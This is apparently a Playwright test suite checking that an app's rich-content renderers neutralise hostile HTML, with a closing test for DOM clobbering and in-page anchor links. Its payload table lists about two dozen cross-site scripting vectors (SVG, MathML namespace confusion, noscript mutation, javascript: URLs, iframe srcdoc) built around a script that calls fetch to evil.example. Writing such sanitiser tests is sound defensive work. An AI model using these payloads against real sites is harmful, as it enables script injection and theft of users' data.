/*
 * Checks that hostile markup stays inert in the app's rich-content renderers, and that harmless
 * in-page links still work there. The payload table generates one test per entry: the test plants
 * a secret in storage, loads the harness page with the payload in its query, taps what is left of
 * it, and then looks for traces. Those traces are a mark on the top window, a mark in storage, a
 * changed address and outside requests. The last test covers a quieter problem, elements whose id
 * or name would shadow the page's own globals.
 */
import { test, expect } from './fixtures';

// Script-injection payloads, each put into every renderer (in-app, web view, native view) at
// once. None may run in the app's origin, reach its storage or send anything off loopback.
const hit = "window.top.__pwned=1;try{localStorage.setItem('pwned','1')}catch(e){};fetch('https://evil.example/x')";
/**
 * The quotes become entities so the script can sit inside attributes, including one value that is
 * itself single-quoted. The HTML parser turns them back, so 'pwned' is written as &#39;pwned&#39;
 * and is read as 'pwned' again.
 */
const hitAttr = hit.replace(/'/g, '&#39;');
/**
 * The id "x" is the target that the "svg use of a data document" payload points to with #x.
 */
const svgDoc = btoa(`<svg xmlns="http://www.w3.org/2000/svg" id="x"><script>${hit}</script></svg>`);

/**
 * Pairs of test name and markup. Names end up in test titles, which must be unique within a file.
 * The class "probe" marks elements that need a tap to act; the test also taps plain links.
 */
const payloads: [string, string][] = [
  ['script element', `<script>${hit}</script>`],
  ['img onerror', `<img src="x:y" onerror="${hitAttr}">`],
  ['body onload', `<body onload="${hitAttr}">`],
  ['details ontoggle', `<details open ontoggle="${hitAttr}"><summary>s</summary></details>`],
  ['javascript: link', `<a class="probe" href="javascript:${hitAttr}">link</a>`],
  ['javascript: link, entity-encoded', `<a class="probe" href="&#106;avascript:${hitAttr}">link</a>`],
  ['svg onload', `<svg onload="${hitAttr}"><rect width="5" height="5"/></svg>`],
  ['svg script', `<svg><script>${hit}</script></svg>`],
  ['svg javascript: link', `<svg><a xlink:href="javascript:${hitAttr}"><text class="probe" x="5" y="15">svg link</text></a></svg>`],
  ['svg animate', `<svg><animate onbegin="${hitAttr}" attributeName="x" dur="1s"/></svg>`],
  ['svg use of a data document', `<svg><use href="data:image/svg+xml;base64,${svgDoc}#x"/></svg>`],
  ['mathml href', `<math><mi class="probe" href="javascript:${hitAttr}">click</mi></math>`],
  ['mathml mglyph namespace confusion', `<math><mtext><table><mglyph><style><img src="x:y" onerror="${hitAttr}">`],
  ['mathml annotation-xml', `<math><annotation-xml encoding="text/html"><img src="x:y" onerror="${hitAttr}"></annotation-xml></math>`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x:y onerror=${hitAttr}>"></p></noscript>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${hitAttr}</script>"></iframe>`],
  ['iframe javascript: src', `<iframe src="javascript:${hitAttr}"></iframe>`],
  ['iframe data: src', `<iframe src="data:text/html,<script>${hitAttr}</script>"></iframe>`],
  ['iframe of the app itself', '<iframe src="/__harness/rich-content?payload=%3Cscript%3Ewindow.top.__pwned%3D1%3C%2Fscript%3E"></iframe>'],
  ['base href', `<base href="javascript:${hitAttr}//"><a class="probe" href="x">relative</a>`],
  ['object and embed', `<object data="data:text/html,<script>${hitAttr}</script>"></object><embed src="data:text/html,<script>${hitAttr}</script>">`],
  ['form action', `<form action="javascript:${hitAttr}"><button class="probe">go</button></form>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${hitAttr}">`],
  ['style attribute url', `<p style="background:url('javascript:${hitAttr}')">styled</p>`],
];

for (const [name, payload] of payloads) {
  test(`payload runs nowhere: ${name}`, async ({ page, outsideRequests, policyViolations }) => {
    // The policy refusing the payload's handlers and base address (already while the sanitiser
    // parses it) is a second wall, not a fault.
    policyViolations.allow(/inline event handler|script-src-attr|base URI|base-uri/);
    // localStorage belongs to an origin, so a page of the app has to be open before the secret can
    // be stored. It is planted before the harness loads, so that the later read attempts have
    // something to find.
    await page.goto('/');
    await page.evaluate(() => localStorage.setItem('secret', 'token'));
    // Encoding keeps characters such as &, # and % part of the payload instead of letting them end
    // or split the query.
    await page.goto(`/__harness/rich-content?payload=${encodeURIComponent(payload)}`);
    const webFrame = page.frameLocator('[data-testid="web-view"] iframe.custom-web-view-frame');
    await expect(webFrame.locator('body')).toBeAttached();

    // Tap whatever link-like thing survived, in the app and in the web view.
    for (const scope of [page.getByTestId('in-app'), page.getByTestId('native'), webFrame.locator('body')]) {
      // all() lists what is there at this moment without waiting, hence the wait for the web
      // view's body above. An empty list is fine: nothing tappable was left.
      for (const probe of await scope.locator('.probe, a').all()) {
        // A tap may fail because the element is hidden, covered or already gone. That is no
        // verdict, so the error is dropped and the checks below decide; force skips the usual
        // readiness checks and the timeout keeps a stuck tap to a second.
        await probe.click({ timeout: 1000, force: true, noWaitAfter: true }).catch(() => {});
      }
    }
    // Something that must not happen cannot be awaited, so late handlers and requests get a fixed
    // time to show themselves.
    await page.waitForTimeout(1200);

    // The payload writes to window.top, so a script that ran in a nested frame with access to the
    // app's page would be noticed here as well.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
    expect(page.url()).toContain('/__harness/rich-content');

    // Every frame of the page is sandboxed; the web view has no same-origin rights.
    const sandboxes = await page.locator('iframe').evaluateAll((frames) => frames.map((f) => f.getAttribute('sandbox')));
    // null means the attribute is missing altogether, which would leave that frame unrestricted.
    for (const sandbox of sandboxes) expect(sandbox).not.toBeNull();
    // The value has to match exactly. Adding allow-same-origin would give the frame its real
    // origin back, and the three reads below would no longer be refused.
    await expect(page.locator('iframe.custom-web-view-frame')).toHaveAttribute('sandbox', 'allow-scripts');
    const frame = page.frames().find((f) => f.url().endsWith('/frame/web_view.html'));
    expect(frame).toBeDefined();
    // Runs inside the web view's frame, with the rights its own scripts have. Each read has its
    // own try, so one refusal does not keep the next from being attempted; a result of "token"
    // would mean that the planted secret was readable.
    const reach = await frame!.evaluate(() => {
      const tries: string[] = [];
      for (const attempt of [() => localStorage.getItem('secret'), () => window.parent.localStorage.getItem('secret'), () => window.parent.document.title]) {
        try {
          tries.push(String(attempt()));
        } catch {
          tries.push('blocked');
        }
      }
      return tries;
    });
    expect(reach).toEqual(['blocked', 'blocked', 'blocked']);
    expect(outsideRequests).toEqual([]);
  });
}

test('content cannot name the app’s globals, and its in-page links still reach their targets', async ({ page }) => {
  const payload =
    '<p><a href="#far">Jump to the far section</a></p><div style="height: 2400px">tall</div><h2 id="far">Far section</h2>' +
    '<p id="subjectToken">token</p><img name="cookie" alt="c"><img name="body" alt="b"><a name="location">l</a>';
  await page.goto(`/__harness/rich-content?payload=${encodeURIComponent(payload)}`);
  const webFrame = page.frameLocator('[data-testid="web-view"] iframe.custom-web-view-frame');
  await expect(webFrame.getByRole('heading', { name: 'Far section' })).toBeAttached();
  // This function is sent to the browser as source and runs in both the app's page and the web
  // view's frame, so it must not use variables from the test around it.
  const named = () => {
    const w = window as unknown as Record<string, unknown>;
    let cookie: string;
    try {
      cookie = typeof document.cookie;
    } catch {
      // A sandboxed frame refuses its cookie: the document's own property, not an element.
      cookie = 'string';
    }
    // Browsers expose elements by id on window and some by name on document. An image named "body"
    // could thus take the place of document.body, and instanceof would then give false.
    return { subjectToken: typeof w.subjectToken, byId: document.getElementById('subjectToken') === null, cookie, body: document.body instanceof HTMLBodyElement, location: document.location instanceof Location };
  };
  const clean = { subjectToken: 'undefined', byId: true, cookie: 'string', body: true, location: true };
  expect(await page.evaluate(named)).toEqual(clean);
  const frame = page.frames().find((f) => f.url().endsWith('/frame/web_view.html'))!;
  expect(await frame.evaluate(named)).toEqual(clean);

  // The in-page link scrolls to its target in each renderer, and the app's address stays as it was.
  const address = page.url();
  for (const scope of ['in-app', 'native']) {
    const section = page.getByTestId(scope);
    await section.getByRole('link', { name: 'Jump to the far section' }).click();
    // The 2400px block pushes the heading far down, so seeing it in the viewport shows that the
    // link scrolled.
    await expect(section.getByRole('heading', { name: 'Far section' })).toBeInViewport();
    expect(page.url()).toBe(address);
  }
  // Link and id carry the same prefix, so they still match each other while the bare id from the
  // content is no longer there to shadow a global.
  await expect(webFrame.getByRole('link', { name: 'Jump to the far section' })).toHaveAttribute('href', '#user-content-far');
  await expect(webFrame.getByRole('heading', { name: 'Far section' })).toHaveAttribute('id', 'user-content-far');
});
